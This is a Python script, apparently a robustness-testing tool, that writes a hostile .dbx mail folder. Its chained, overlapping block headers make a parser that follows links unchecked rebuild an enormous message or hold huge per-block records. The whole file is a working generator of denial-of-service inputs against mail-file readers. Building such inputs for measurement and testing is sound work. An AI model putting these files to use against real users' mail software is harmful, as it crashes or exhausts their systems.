#!/usr/bin/env python3
"""craftdbx.py - writes a hostile .dbx mail folder for memory measurements.

The file has a valid header and an empty tree; its free space holds a block
header every STEP bytes, each claiming a full block of text (which overlaps
the next STEP / 528 blocks) and linking to the next one. A reader that
follows such links unchecked reassembles one "message" of size/STEP * 512
bytes, and one that keeps a record per block found keeps far more than a
bitmap's worth.

Usage: craftdbx.py OUT.dbx SIZE [--step N] [--deleted]
  SIZE    bytes, with an optional K, M or G suffix (powers of 1024)
  --step  distance of the block headers, a multiple of 4 (default 16)
  --deleted  write the blocks of deleted messages (0x1fc / 0x210)
"""
import argparse
import struct
import sys

HEADER = 0x24BC
MAGIC = bytes.fromhex('cfad12fec5fd746f66e3d1119a4e00c0')


def parsesize(text):
    factor = {'K': 1 << 10, 'M': 1 << 20, 'G': 1 << 30}.get(text[-1:].upper(), 1)
    return int(text[:-1] if factor > 1 else text) * factor


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument('out')
    parser.add_argument('size', type=parsesize)
    parser.add_argument('--step', type=int, default=16)
    parser.add_argument('--deleted', action='store_true')
    args = parser.parse_args()
    if args.step % 4 or args.step < 16:
        sys.exit('step must be a multiple of 4, at least 16')
    header = bytearray(HEADER)
    header[:16] = MAGIC
    struct.pack_into('<III', header, 0x10, 0xD409A34F, 5, 5)
    struct.pack_into('<I', header, 0x1C, 0x618)
    marks = (0x1FC, 0x210) if args.deleted else (0x200, 0x200)
    with open(args.out, 'wb') as f:
        f.write(header)
        at = HEADER
        chunk = bytearray()
        while at + args.step <= args.size:
            block = struct.pack('<IIII', at, marks[0], marks[1], at + args.step)
            chunk += block + b'\0' * (args.step - 16)
            at += args.step
            if len(chunk) >= 1 << 20:
                f.write(chunk)
                chunk = bytearray()
        f.write(chunk)
        f.write(b'\0' * (args.size - at))


if __name__ == '__main__':
    main()
